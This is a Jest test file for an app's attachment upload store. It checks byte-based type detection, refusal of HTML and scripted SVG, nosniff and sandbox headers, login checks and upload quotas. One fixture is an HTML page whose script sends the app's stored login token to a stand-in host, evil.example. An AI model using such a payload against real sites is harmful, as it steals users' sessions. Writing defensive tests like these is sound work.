import { mkdtempSync, rmSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { pathToFileURL } from "node:url";

import { signIn } from "../jest/signIn";
import { LocalStorage } from "../src/common/local/LocalStorage";
import { FILE_TOO_LARGE, HttpManager } from "../src/common/manager/HttpManager";
import { STORE_CAP, STORE_FULL, UPLOAD_QUOTA } from "./attachmentStore";
import { chatPassword } from "./chat/password";
import { standin } from "./inprocess";
import { drawPng } from "./png";
import { MAX_PICTURE_BYTES, MAX_UPLOAD_BYTES } from "./router";

// The attachment store takes only the kinds the app sends, told by their bytes, and serves
// every file so that a browser never runs it as a page of the app's origin.

beforeEach(async () => {
  standin.reset();
  await LocalStorage.init();
});

const text = (s: string) => new TextEncoder().encode(s);
const JPEG = Uint8Array.from([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10, 0x4a, 0x46, 0x49, 0x46, 0x00, 0x01, 0xff, 0xd9]);
const AAC = Uint8Array.from([0xff, 0xf1, 0x50, 0x80, 0x02, 0x1f, 0xfc]);
const PAGE = "<html><script>fetch('//evil.example/?t='+localStorage.getItem('qb.token'))</script></html>";

const upload = (
  name: string,
  contentType: string,
  bytes: Uint8Array,
  headers: Record<string, string> = { "access-token": standin.tokenFor("tenant", 101) },
) => standin.handle({ method: "POST", path: "/api/attachment/upload", headers, file: { name, contentType, bytes } });

const served = (path: string) => standin.handle({ method: "GET", path: `/attachment/${path}`, headers: {} });

const chatSession = (account = "t101") => {
  const reply = standin.handle({
    method: "POST",
    path: "/chat/login",
    headers: {},
    body: JSON.stringify({ account, password: chatPassword() }),
  });
  return (JSON.parse(String(reply.body)) as { data: { session: string } }).data.session;
};

describe("what the store refuses", () => {
  it.each([
    ["an HTML page", "page.html", "text/html", text(PAGE), "不支持的文件类型"],
    [
      "an SVG picture with a script",
      "logo.svg",
      "image/svg+xml",
      text('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'),
      "不支持的文件类型",
    ],
    ["an HTML page named as a photo", "photo.jpg", "image/jpeg", text(PAGE), "不支持的文件类型"],
    ["an empty file", "empty.png", "image/png", new Uint8Array(0), "文件内容为空"],
    // The forms send pictures only; a document is the service's own making.
    ["a PDF through the picture upload", "contract.pdf", "application/pdf", text("%PDF-1.7\n%%EOF"), "不支持的文件类型"],
    ["a voice through the picture upload", "1.aac", "audio/aac", AAC, "不支持的文件类型"],
  ])("%s", (_case, name, type, bytes, message) => {
    const before = standin.state.attachments.size;
    const reply = upload(name, type, bytes);
    expect(reply.status).toBe(200);
    expect(JSON.parse(String(reply.body))).toEqual({ code: 400, message });
    expect(standin.state.attachments.size).toBe(before);
  });

  it("a file above the size limit is answered with HTTP status 413", () => {
    const big = new Uint8Array(MAX_UPLOAD_BYTES + 1);
    big.set(JPEG);
    expect(upload("big.jpg", "image/jpeg", big).status).toBe(413);
  });

  it.each([
    ["a picture above its own limit (413)", JPEG, MAX_PICTURE_BYTES + 1, 413],
    ["a picture at its limit (200)", JPEG, MAX_PICTURE_BYTES, 200],
    ["a voice of that size by a chat session (200)", AAC, MAX_PICTURE_BYTES + 1, 200],
  ])("%s: the answer's HTTP status", (_case, head, size, status) => {
    const bytes = new Uint8Array(size);
    bytes.set(head);
    const headers = head === AAC ? { "chat-session": chatSession() } : undefined;
    expect(upload("file.bin", "application/octet-stream", bytes, headers).status).toBe(status);
  });
});

describe("what the store serves", () => {
  it.each([
    ["a JPEG", "photo.jpg", JPEG, "image/jpeg", /\.jpg$/],
    ["a PNG named as a page", "x.html", drawPng(2, 2, [0, 0, 0], [9, 9, 9]), "image/png", /\.png$/],
    ["a GIF by a chat session", "a.gif", text("GIF89a\u0001\u0000"), "image/gif", /\.gif$/],
    ["an AAC voice recording by a chat session", "1700000000000.aac", AAC, "audio/aac", /\.aac$/],
  ])("%s is stored by its bytes and served with its type, nosniff and a sandbox", (_case, name, bytes, type, ending) => {
    const headers = _case.endsWith("chat session") ? { "chat-session": chatSession() } : undefined;
    const reply = JSON.parse(String(upload(name, "text/html", bytes, headers).body)) as { code: number; data: string };
    expect(reply.code).toBe(200);
    expect(reply.data).toMatch(ending);
    const file = served(reply.data);
    expect(file).toMatchObject({
      status: 200,
      contentType: type,
      headers: { "x-content-type-options": "nosniff", "content-security-policy": "sandbox" },
    });
    expect(file.body).toEqual(bytes);
  });

  it("the seeded pictures carry the same headers", () => {
    expect(served("avatar/t101.png").headers).toEqual({ "x-content-type-options": "nosniff", "content-security-policy": "sandbox" });
  });
});

describe("who may store a file", () => {
  const envelope = (headers: Record<string, string>) =>
    JSON.parse(String(upload("photo.jpg", "image/jpeg", JPEG, headers).body)) as { code: number; message?: string };

  it.each<[string, () => Record<string, string>, number]>([
    ["nobody", () => ({}), 401],
    ["an unknown token", () => ({ "access-token": "0".repeat(36) }), 401],
    ["an unknown chat session", () => ({ "chat-session": "nobody" }), 401],
    ["a signed-in tenant", () => ({ "access-token": standin.tokenFor("tenant", 101) }), 200],
    ["a signed-in landlord", () => ({ "access-token": standin.tokenFor("renter", 202) }), 200],
    ["a chat account by its session", () => ({ "chat-session": chatSession() }), 200],
  ])("%s is answered %p", (_, headers, code) => {
    const before = standin.state.attachments.size;
    const reply = envelope(headers());
    expect(reply.code).toBe(code);
    if (code === 401) expect(reply.message).toBe("请先登录");
    expect(standin.state.attachments.size).toBe(before + (code === 200 ? 1 : 0));
  });

  it("an account stores at most its quota of files, and another person is not held by it", () => {
    const tenant = { "access-token": standin.tokenFor("tenant", 101) };
    for (let i = 0; i < UPLOAD_QUOTA.files; i++) expect(envelope(tenant).code).toBe(200);
    expect(envelope(tenant)).toEqual({ code: 400, message: "上传文件已达上限" });
    expect(envelope({ "access-token": standin.tokenFor("renter", 202) }).code).toBe(200);
  });

  it("one person's two roles and their chat accounts store against one quota", () => {
    // Phone 13800000004 holds tenant 103 and landlord 203.
    const roads: Record<string, string>[] = [
      { "access-token": standin.tokenFor("tenant", 103) },
      { "access-token": standin.tokenFor("renter", 203) },
      { "chat-session": chatSession("t103") },
      { "chat-session": chatSession("l203") },
    ];
    for (let i = 0; i < UPLOAD_QUOTA.files; i++) expect(envelope(roads[i % roads.length]).code).toBe(200);
    for (const road of roads) expect(envelope(road)).toEqual({ code: 400, message: "上传文件已达上限" });
    expect(envelope({ "access-token": standin.tokenFor("tenant", 101) }).code).toBe(200);
  });

  it("a person stores at most the quota's bytes, both roles together", () => {
    const picture = new Uint8Array(MAX_PICTURE_BYTES);
    picture.set(JPEG);
    const roles = [{ "access-token": standin.tokenFor("tenant", 103) }, { "access-token": standin.tokenFor("renter", 203) }];
    const fits = Math.floor(UPLOAD_QUOTA.bytes / picture.length);
    for (let i = 0; i < fits; i++)
      expect(JSON.parse(String(upload("a.jpg", "image/jpeg", picture, roles[i % 2]).body))).toMatchObject({ code: 200 });
    for (const role of roles)
      expect(JSON.parse(String(upload("a.jpg", "image/jpeg", picture, role).body))).toEqual({ code: 400, message: "上传文件已达上限" });
  });

  it("a person's quota is a small share of the store: many people are needed to fill it", () => {
    expect(STORE_CAP.bytes / UPLOAD_QUOTA.bytes).toBeGreaterThanOrEqual(20);
    expect(STORE_CAP.files / UPLOAD_QUOTA.files).toBeGreaterThanOrEqual(20);
  });
});

describe("the app's upload road", () => {
  let folder: string;
  beforeAll(() => {
    folder = mkdtempSync(join(tmpdir(), "qb-upload-"));
  });
  beforeEach(() => signIn());
  afterAll(() => rmSync(folder, { recursive: true, force: true }));

  const picked = (name: string, bytes: Uint8Array, type = "image/jpeg") => {
    const path = join(folder, name);
    writeFileSync(path, bytes);
    return { uri: pathToFileURL(path).href, name, type };
  };

  it("a picture above the limit comes back as '文件过大，请裁减'", async () => {
    const big = new Uint8Array(MAX_UPLOAD_BYTES + 1);
    big.set(JPEG);
    const reply = await HttpManager.uploadAttachment(picked("big.jpg", big), { noTip: true });
    expect(reply).toMatchObject({ result: false, data: FILE_TOO_LARGE });
  });

  it("a page renamed as a picture comes back with the store's refusal", async () => {
    const reply = await HttpManager.uploadAttachment(picked("photo.jpg", text(PAGE)), { noTip: true });
    expect(reply).toMatchObject({ result: false, data: "不支持的文件类型" });
  });
});

describe("the store as a whole", () => {
  const PICTURE = (() => {
    const bytes = new Uint8Array(MAX_PICTURE_BYTES);
    bytes.set(JPEG);
    return bytes;
  })();

  it.each([
    ["bytes", PICTURE, Math.floor(UPLOAD_QUOTA.bytes / PICTURE.length), Math.floor(STORE_CAP.bytes / PICTURE.length)],
    ["files", JPEG, UPLOAD_QUOTA.files, STORE_CAP.files],
  ])("takes its cap of %s from many accounts, then refuses everybody plainly", (_what, bytes, perAccount, cap) => {
    let stored = 0;
    for (let account = 1; stored < cap; account++) {
      const headers = { "access-token": standin.tokenFor("tenant", 10_000 + account) };
      for (let i = 0; i < perAccount && stored < cap; i++, stored++) {
        expect(JSON.parse(String(upload("f", "application/octet-stream", bytes, headers).body))).toMatchObject({ code: 200 });
      }
    }
    const before = standin.state.attachments.size;
    const fresh = { "access-token": standin.tokenFor("renter", 202) };
    expect(JSON.parse(String(upload("f", "application/octet-stream", bytes, fresh).body))).toEqual({ code: 400, message: STORE_FULL });
    expect(standin.state.attachments.size).toBe(before);
  });
});
